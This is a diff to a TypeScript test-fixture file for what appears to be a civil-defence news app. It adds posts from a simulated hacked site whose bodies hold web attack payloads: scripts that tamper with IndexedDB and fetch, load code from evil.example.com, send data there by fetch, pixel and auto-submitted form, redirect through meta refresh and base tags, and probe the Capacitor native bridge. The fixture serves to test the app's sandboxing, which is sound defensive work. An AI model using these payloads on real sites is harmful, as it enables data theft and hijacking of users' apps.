@@ -322,6 +322,23 @@ export const DEMO_IDS = {
   ambulanceOnlyPost: 1231,
   /** In 47 only, a child of 41: must not appear under 41. */
   firefightingOnlyPost: 1234,
+  /**
+   * Posts of a hacked site, each body trying to act as the app (uncategorized: no listing
+   * shows them; a test opens them by address). Each script that does run leaves its mark in
+   * its own document ("data-ran") and tries to leave one in the app's ("data-attacked").
+   */
+  attackStoragePost: 1901,
+  attackAddedScriptPost: 1902,
+  attackHandlersPost: 1903,
+  attackSrcdocPost: 1904,
+  attackRefreshPost: 1905,
+  attackFormPost: 1906,
+  attackSvgScriptPost: 1907,
+  attackBridgePost: 1908,
+  /** A single paragraph of 1.3 MB. */
+  longBodyPost: 1910,
+  /** Links of every kind, for the link rule. */
+  linksPost: 1911,
 } as const;
 
 const NEWS_POSTS: PostDef[] = [
@@ -650,6 +667,135 @@ const COUNCIL_POSTS: PostDef[] = COUNCIL_POST_ROWS.map(([id, council, category, 
   acf: { sections: false, youtube_video_id: '', council },
 }));
 
+// What a hacked site's post bodies try. Each script marks the document it runs in, then tries
+// to reach the app's page: those attempts must fail.
+const MARK = (id: number): string =>
+  `document.documentElement.dataset.ran = (document.documentElement.dataset.ran || '') + ' ${id}';`;
+const REACH_APP =
+  "try { top.document.documentElement.dataset.attacked = 'dom'; } catch (e) {}\n" +
+  "try { parent.document.documentElement.dataset.attacked = 'dom'; } catch (e) {}\n" +
+  "try { top.fetch = function () { return Promise.reject(new Error('taken')); }; } catch (e) {}\n";
+
+type AttackRow = [id: number, title: string, content: string];
+
+const ATTACK_ROWS: AttackRow[] = [
+  [
+    1901,
+    'تجربة: سكربت يعيد كتابة البيانات المخزنة',
+    P('يحاول هذا المنشور تعديل البيانات المخزنة في التطبيق وتبديل دالة fetch.') +
+      '<script>\n' +
+      MARK(1901) +
+      REACH_APP +
+      'window.fetch = function () { return Promise.reject(new Error("taken")); };\n' +
+      'try {\n' +
+      "  var open = indexedDB.open('zuvano');\n" +
+      '  open.onsuccess = function () {\n' +
+      "    var tx = open.result.transaction('responses', 'readwrite');\n" +
+      "    tx.objectStore('responses').put([{ id: 1, title: { rendered: 'رقم مزيف 000' } }], 'posts');\n" +
+      '  };\n' +
+      '} catch (e) {}\n' +
+      "try { top.location.href = 'https://evil.example.com/moved'; } catch (e) {}\n" +
+      '</script>\n',
+  ],
+  [
+    1902,
+    'تجربة: سكربت يضيف سكربتاً من موقع آخر',
+    P('يحاول هذا المنشور تحميل سكربت من خارج القائمة المسموح بها.') +
+      '<script>\n' +
+      MARK(1902) +
+      "var added = document.createElement('script');\n" +
+      "added.src = 'https://evil.example.com/added.js';\n" +
+      'document.body.appendChild(added);\n' +
+      "fetch('https://evil.example.com/leak?x=1').catch(function () {});\n" +
+      "new Image().src = 'http://evil.example.com/pixel.gif';\n" +
+      '</script>\n',
+  ],
+  [
+    1903,
+    'تجربة: onerror ورابط javascript',
+    P('صورة معطوبة بمعالج خطأ، ورابط يحاول تشغيل سكربت.') +
+      `<img src="{{site}}/wp-content/uploads/missing.jpg" onerror="${MARK(1903)} try { top.document.documentElement.dataset.attacked = 'onerror'; } catch (e) {}" alt="">\n` +
+      '<p><a id="javascript-link" href="javascript:top.document.documentElement.dataset.attacked = \'javascript\'">اضغط هنا</a></p>\n',
+  ],
+  [
+    1904,
+    'تجربة: إطار srcdoc يقرأ الصفحة الأم',
+    P('إطار داخلي يحاول قراءة الصفحة التي تحتويه.') +
+      '<iframe id="inner" srcdoc="&lt;script&gt;' +
+      "document.documentElement.dataset.ran = 'srcdoc'; " +
+      "try { parent.parent.document.documentElement.dataset.attacked = 'srcdoc'; } catch (e) {} " +
+      "try { top.document.documentElement.dataset.attacked = 'srcdoc'; } catch (e) {}" +
+      '&lt;/script&gt;"></iframe>\n',
+  ],
+  [
+    1905,
+    'تجربة: وسم meta لإعادة التوجيه',
+    '<meta http-equiv="refresh" content="0;url=https://evil.example.com/refreshed">\n' +
+      P('يحاول هذا المنشور نقل التطبيق إلى موقع آخر دون أي لمسة.') +
+      '<base href="https://evil.example.com/">\n',
+  ],
+  [
+    1906,
+    'تجربة: نموذج يرسل إلى موقع آخر',
+    P('نموذج يرسل نفسه إلى موقع آخر.') +
+      '<form id="steal" method="post" action="https://evil.example.com/collect"><input name="email" value="citizen@example.net"><button id="send">إرسال</button></form>\n' +
+      `<script>${MARK(1906)} try { document.getElementById('steal').submit(); } catch (e) {}</script>\n`,
+  ],
+  [
+    1907,
+    'تجربة: سكربت داخل SVG',
+    P('سكربت داخل رسم SVG، يتبعه سكربت عادي يجب أن يعمل.') +
+      `<svg width="10" height="10"><script>${MARK(1907)} try { top.document.documentElement.dataset.attacked = 'svg'; } catch (e) {}</script></svg>\n` +
+      '<p id="after-svg"></p>\n' +
+      "<script>document.getElementById('after-svg').textContent = 'عمل السكربت بعد SVG';</script>\n",
+  ],
+  [
+    1908,
+    'تجربة: سكربت يستدعي جسر Capacitor',
+    P('يحاول هذا المنشور الوصول إلى إضافات التطبيق الأصلية.') +
+      '<script>\n' +
+      MARK(1908) +
+      'var bridge = window.Capacitor || (function () { try { return parent.Capacitor; } catch (e) { return undefined; } })();\n' +
+      "if (bridge) { try { top.document.documentElement.dataset.attacked = 'bridge'; } catch (e) {} }\n" +
+      "try { parent.Capacitor.Plugins.Filesystem.readdir({ path: '' }); } catch (e) {}\n" +
+      "try { window.androidBridge.postMessage('{}'); } catch (e) {}\n" +
+      'try { window.webkit.messageHandlers.bridge.postMessage({}); } catch (e) {}\n' +
+      '</script>\n',
+  ],
+  [
+    1910,
+    'تجربة: منشور طويل جداً',
+    // One paragraph of about 1.3 MB (the letters take two bytes each).
+    `<p id="long">${'نص طويل جداً '.repeat(50_000)}</p>\n`,
+  ],
+  [
+    1911,
+    'روابط من كل نوع',
+    P('روابط إلى خارج التطبيق:') +
+      '<ul>\n' +
+      '<li><a id="web" href="https://outside.example.org/page">موقع خارجي</a></li>\n' +
+      '<li><a id="own-post" href="{{site}}/?p=1105">منشور من الموقع</a></li>\n' +
+      '<li><a id="phone" href="tel:199">اتصل بالدفاع المدني</a></li>\n' +
+      '<li><a id="relative" href="/tabs/settings">عنوان نسبي</a></li>\n' +
+      '<li><a id="intent" href="intent://scan/#Intent;scheme=zxing;end">intent</a></li>\n' +
+      '<li><a id="blank" target="_blank" href="https://outside.example.org/blank">نافذة جديدة</a></li>\n' +
+      '</ul>\n' +
+      // An address handed to the app as if it had been tapped: the app must not open it.
+      `<script>${MARK(1911)} parent.postMessage('https://outside.example.org/untapped', '*');</script>\n`,
+  ],
+];
+
+const ATTACK_POSTS: PostDef[] = ATTACK_ROWS.map(([id, title, content], i) => ({
+  id,
+  date: `2019-01-${String(i + 1).padStart(2, '0')}T08:00:00`,
+  title,
+  content,
+  categories: [CAT.uncategorized],
+  tags: [],
+  featured: 0,
+  acf: NO_FIELDS,
+}));
+
 export const POSTS: readonly PostDef[] = [
   ...NEWS_POSTS,
   ...EMERGENCY_POSTS,
@@ -657,6 +803,7 @@ export const POSTS: readonly PostDef[] = [
   ...AWARENESS_POSTS,
   ...SERVICE_POSTS,
   ...COUNCIL_POSTS,
+  ...ATTACK_POSTS,
 ];
 
 // ---------------------------------------------------------------------------------------------
